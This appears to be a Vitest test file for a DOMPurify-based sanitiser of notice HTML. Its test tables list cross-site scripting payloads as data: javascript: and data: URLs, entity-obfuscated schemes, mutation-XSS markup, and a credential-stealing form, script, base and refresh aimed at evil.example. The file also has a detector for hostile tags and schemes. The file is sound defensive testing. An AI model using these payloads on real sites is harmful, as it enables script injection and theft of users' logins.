// @vitest-environment jsdom
// DOMPurify sanitises only in a real DOM: under happy-dom it hands hostile markup back intact, so
// this table runs under jsdom.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { baseURL } from '@/shell/config/env'
import { sanitizeNoticeHtml } from './sanitize'

/** What survived, as a document to inspect. */
function parsed(html: string): HTMLElement {
  // The host is never attached to the document, and scripts set through innerHTML do not run.
  // Parsing the result again lets the checks look at the elements a browser would build, not at
  // patterns in a string.
  const host = document.createElement('div')
  host.innerHTML = html
  return host
}

/**
 * Attributes whose value a browser may load or follow. The names are in lower case because the
 * check lowers the attribute's name before it looks here.
 */
const ADDRESS_ATTRIBUTES = [
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'srcdoc',
  'data',
  'background',
  'poster',
]

/** Everything that can run script or lay a foreign page over the app, anywhere in the result. */
function hostileLeft(root: HTMLElement): string[] {
  // Findings are collected as short descriptions, such as "<script>" or "p[onclick]", so a failed
  // comparison with the empty list names what got through.
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    // localName is in lower case for HTML elements however the markup wrote them, and a style
    // inside SVG has the same local name, so one list covers both.
    const tag = element.localName
    if (['script', 'iframe', 'frame', 'object', 'embed', 'style', 'form', 'base', 'meta', 'link'].includes(tag))
      found.push(`<${tag}>`)
    for (const name of element.getAttributeNames()) {
      // browsers skip blanks and control characters in an address before its scheme
      const value = [...(element.getAttribute(name) ?? '')]
        .filter((char) => char.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase()
      // Matches by prefix, not by a list of known events, so a handler with an unfamiliar name is
      // reported too.
      if (name.toLowerCase().startsWith('on')) found.push(`${tag}[${name}]`)
      // With blanks removed, a tab before "javascript:alert(1)" no longer hides the scheme, and
      // the finding quotes its first 16 characters, "javascript:alert". A base64 picture would be
      // reported here as well, since its address starts with "data:"; the picture cases therefore
      // compare the src values instead.
      if (ADDRESS_ATTRIBUTES.includes(name.toLowerCase()) && /^(javascript|vbscript|data):/.test(value))
        found.push(`${tag}[${name}=${value.slice(0, 16)}]`)
    }
  }
  return found
}

/** Every event-handler attribute the DOM knows, and a few that only some browsers do. */
const HANDLER_ATTRIBUTES = [
  ...new Set([
    ...Object.keys(Object.getPrototypeOf(document.createElement('div')))
      .concat(Object.getOwnPropertyNames(HTMLElement.prototype))
      .filter((name) => name.startsWith('on')),
    'onerror',
    'onload',
    'onbegin',
    'onfocusin',
    'onpointerrawupdate',
    'onanimationstart',
    'ONCLICK',
  ]),
]

describe('notice sanitiser', () => {
  // The handler names are read from the running DOM. If it offered none, only the seven fixed
  // names would be tried and the table below would still pass, so this guards its size.
  it('knows a full set of handler attributes to try', () => {
    expect(HANDLER_ATTRIBUTES.length).toBeGreaterThan(40)
  })

  it.each(HANDLER_ATTRIBUTES)('drops the %s attribute and keeps the element', (name) => {
    // The handler sits on a paragraph and on a picture because the sanitiser's hook treats
    // pictures separately. The picture has an address on the page's own host, so the picture rule
    // keeps it and only the handler may go.
    const out = sanitizeNoticeHtml(`<p ${name}="alert(1)">Hello</p><img src="/pic.png" ${name}="alert(1)">`)
    expect(hostileLeft(parsed(out))).toEqual([])
    expect(parsed(out).querySelector('p')?.textContent).toBe('Hello')
    expect(parsed(out).querySelector('img')?.getAttribute('src')).toBe('/pic.png')
  })

  // Each row gives a name, the markup and a text that has to survive. In the row with entities the
  // parser turns &#x61; into "a" and &#58; into ":", so the scheme appears only after parsing and
  // a search of the raw text would miss it.
  it.each([
    ['a script element', '<p>Safety week</p><script>window.x = 1</script>', 'Safety week'],
    ['a script in upper case', '<SCRIPT SRC="//evil.example/x.js"></SCRIPT><p>Safety week</p>', 'Safety week'],
    ['a script split by a comment', '<p>Safety week</p><scr<!-- -->ipt>alert(1)</script>', 'Safety week'],
    ['a script address in a link', '<a href="javascript:alert(1)">Safety week</a>', 'Safety week'],
    ['a script address with entities', '<a href="jav&#x61;script&#58;alert(1)">Safety week</a>', 'Safety week'],
    ['a script address behind blanks', '<a href=" &#9;javascript:alert(1)">Safety week</a>', 'Safety week'],
    ['a script address of a picture', '<img src="javascript:alert(1)"><p>Safety week</p>', 'Safety week'],
    ['a data address of a link', '<a href="data:text/html,<script>alert(1)</script>">Safety week</a>', 'Safety week'],
    ['a data address of a frame', '<iframe src="data:text/html,<b>x</b>"></iframe><p>Safety week</p>', 'Safety week'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe><p>Safety week</p>', 'Safety week'],
    [
      'an iframe with a page inline',
      '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>Safety week</p>',
      'Safety week',
    ],
    ['a style element first', '<style>body { display: none }</style><p>Safety week</p>', 'Safety week'],
    ['a style element after the text', '<p>Safety week</p><style>body { display: none }</style>', 'Safety week'],
    ['a style element inside a list', '<ul><li>Safety week<style>* { opacity: 0 }</style></li></ul>', 'Safety week'],
    ['a style element inside SVG', '<svg><style>* { display: none }</style></svg><p>Safety week</p>', 'Safety week'],
    [
      'a form',
      '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form><p>Safety week</p>',
      'Safety week',
    ],
    [
      'a form address on a button',
      '<button formaction="javascript:alert(1)">x</button><p>Safety week</p>',
      'Safety week',
    ],
    ['an SVG with a script', '<svg><script>alert(1)</script><circle r="4"/></svg><p>Safety week</p>', 'Safety week'],
    [
      'an SVG with a script link',
      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg><p>Safety week</p>',
      'Safety week',
    ],
    [
      'an SVG that runs on load',
      '<svg onload="alert(1)"><animate onbegin="alert(1)" attributeName="x"/></svg><p>Safety week</p>',
      'Safety week',
    ],
    [
      'an object and an embed',
      '<object data="javascript:alert(1)"></object><embed src="x.swf"><p>Safety week</p>',
      'Safety week',
    ],
    ['a base address', '<base href="https://evil.example/"><p>Safety week</p>', 'Safety week'],
    [
      'a refresh to elsewhere',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>Safety week</p>',
      'Safety week',
    ],
    ['a math element hiding a script', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    ['markup in a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
  ])('%s is removed and the text stays', (_name, html, text) => {
    const out = parsed(sanitizeNoticeHtml(html))
    expect(hostileLeft(out)).toEqual([])
    // Contains, not equals: harmless text from around the removed elements, such as a button's
    // label, may remain beside the expected one.
    expect(out.textContent).toContain(text)
  })

  it('keeps the harmless markup of a notice', () => {
    // The counterpart of the table above: a sanitiser that dropped everything would satisfy the
    // search for hostile parts, but not this.
    const out = parsed(
      sanitizeNoticeHtml(
        '<p><strong>Safety week</strong></p><ul><li>Wear your helmet</li></ul><img src="/a.png" alt="a">',
      ),
    )
    expect(out.querySelector('strong')?.textContent).toBe('Safety week')
    expect(out.querySelector('li')?.textContent).toBe('Wear your helmet')
    expect(out.querySelector('img')?.getAttribute('alt')).toBe('a')
  })

  describe('remote pictures', () => {
    // Removes the stubbed picture host again, so that it cannot let a foreign picture through in
    // another test.
    afterEach(() => vi.unstubAllEnvs())
    // Resolved against the page's address, so this works for a relative base as well as for one
    // that names a host.
    const apiOrigin = new URL(baseURL, location.href).origin
    // Gives the src values as written, without resolving them. An empty list means the picture
    // element itself is gone; one that had merely lost its address would show up as null.
    const pictures = (html: string) =>
      [...parsed(sanitizeNoticeHtml(html)).querySelectorAll('img')].map((img) => img.getAttribute('src'))

    // Foreign hosts are tried in three spellings. Browsers read a backslash in a web address as a
    // slash, so "/\other.host" leads to the same place as "//other.host" although it looks like a
    // path of the page. Of the data addresses only the base64 PNG stays.
    it.each([
      ['a picture of the page', '/static/a.png', ['/static/a.png']],
      ['a picture of the API host', `${apiOrigin}/app-api/x.png`, [`${apiOrigin}/app-api/x.png`]],
      ['a picture of a foreign host', 'https://other.host/x.png', []],
      ['a protocol-relative foreign host', '//other.host/x.png', []],
      ['a data page', 'data:text/html,<b>x</b>', []],
      ['an SVG data picture', 'data:image/svg+xml,<svg></svg>', []],
      ['a base64 PNG', 'data:image/png;base64,iVBORw0KGgo=', ['data:image/png;base64,iVBORw0KGgo=']],
      ['a script address', 'javascript:alert(1)', []],
      ['a backslashed host', '/\\other.host/x.png', []],
    ])('%s', (_case, src, kept) => {
      expect(pictures(`<p>Safety week</p><img src="${src}">`)).toEqual(kept)
    })

    it('keeps a picture of a configured picture host, and never a second source', () => {
      // The sanitiser module is already loaded and keeps one purifier for all calls, so this case
      // passes only if the host setting is read when an address is vetted, not once at the start.
      vi.stubEnv('VITE_KVN_PICTURE_HOSTS', 'files.example')
      const out = parsed(
        sanitizeNoticeHtml(
          '<img src="https://files.example/a.png" srcset="https://other.host/b.png 2x"><video poster="https://other.host/p.png"></video><table background="https://other.host/t.png"></table>',
        ),
      )
      expect(out.querySelector('img')?.getAttribute('src')).toBe('https://files.example/a.png')
      // Searching the whole markup covers the srcset, the poster and the table background at once.
      // These would load an address without passing the check of src.
      expect(out.innerHTML).not.toContain('other.host')
    })
  })

  // Values that are no text, and the empty text, return before a purifier is even made.
  it.each([undefined, null, 42, ''])('gives the empty text for %j', (html) => {
    expect(sanitizeNoticeHtml(html)).toBe('')
  })
})
